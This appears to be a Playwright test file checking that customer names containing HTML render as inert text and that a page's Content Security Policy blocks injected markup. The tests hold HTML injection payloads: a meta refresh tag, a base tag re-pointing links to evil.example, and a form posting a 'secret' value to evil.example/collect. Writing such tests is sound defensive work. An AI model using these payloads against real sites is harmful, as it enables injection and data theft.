import { API, apiHeaders, call, JSON_TYPE, requestToken } from '../fake-server/testClient';
import { CustomersLspsPage, expect, test } from './customers-lsps-page';

// Names that others of the company type reach every user's screen: whatever they hold, they
// show as text and never become part of the page.

const NAME = '<meta http-equiv="refresh" content="30;url=about:blank"><b data-zor-marker>Meta</b> Ltd';

for (const ios of [false, true]) {
  test(`a customer named with markup shows as text in the list and the detail (${ios ? 'iOS' : 'Android'})`, async ({
    page,
    server,
  }) => {
    // Another manager of the company adds the customer.
    const token = await requestToken(server, 'pm.hugo');
    const created = await call(server, 'POST', `${API}/customers`, {
      headers: apiHeaders(token, JSON_TYPE),
      body: JSON.stringify({ name: NAME, tmAndTermOnly: false, address: {} }),
    });
    expect(created.status).toBe(201);
    const id = (created.json() as { id: number }).id;

    const app = new CustomersLspsPage(page, server, ios);
    await app.signIn();
    await app.openSection(2);
    const row = app.row('customers', id);
    await expect(row).toHaveText(NAME);
    await row.click();
    await expect(app.detail('customer')).toContainText(NAME);
    await expect(page.locator('[data-zor-marker]')).toHaveCount(0);
    await expect(page.locator('meta[http-equiv="refresh"]')).toHaveCount(0);
  });
}

test('the page policy keeps markup that got in anyway from posting, re-basing links or styling', async ({
  page,
  consoleErrors,
}) => {
  await page.goto('/');
  await expect(page.getByTestId('route.login')).toBeVisible();
  const outcome = await page.evaluate(async () => {
    const blocked = new Set<string>();
    const formBlocked = new Promise<void>((resolve) =>
      document.addEventListener('securitypolicyviolation', (e) => {
        blocked.add(e.effectiveDirective);
        if (e.effectiveDirective === 'form-action') resolve();
      }),
    );
    const before = document.baseURI;
    const host = document.createElement('div');
    host.innerHTML =
      '<base href="https://evil.example/">' +
      '<div data-styled style="position:fixed;inset:0;background:red"></div>' +
      // The form posts into a frame of its own, so that the page stays as it is whatever happens.
      '<iframe name="zor-sink"></iframe>' +
      '<form action="https://evil.example/collect" method="post" target="zor-sink"><input name="typed" value="secret"></form>';
    document.body.append(host);
    const position = getComputedStyle(host.querySelector('[data-styled]')!).position;
    const baseURI = document.baseURI;
    host.querySelector('form')!.requestSubmit();
    await formBlocked;
    host.remove();
    return { sameBase: baseURI === before, position, blocked: [...blocked].sort() };
  });
  expect(outcome).toEqual({
    sameBase: true,
    position: 'static',
    blocked: ['base-uri', 'form-action', 'style-src-attr'],
  });
  await expect(page.getByTestId('route.login')).toBeVisible();
  // The browser reports each refusal on the console.
  for (let i = consoleErrors.length - 1; i >= 0; i--)
    if (consoleErrors[i]!.includes('Content Security Policy')) consoleErrors.splice(i, 1);
});
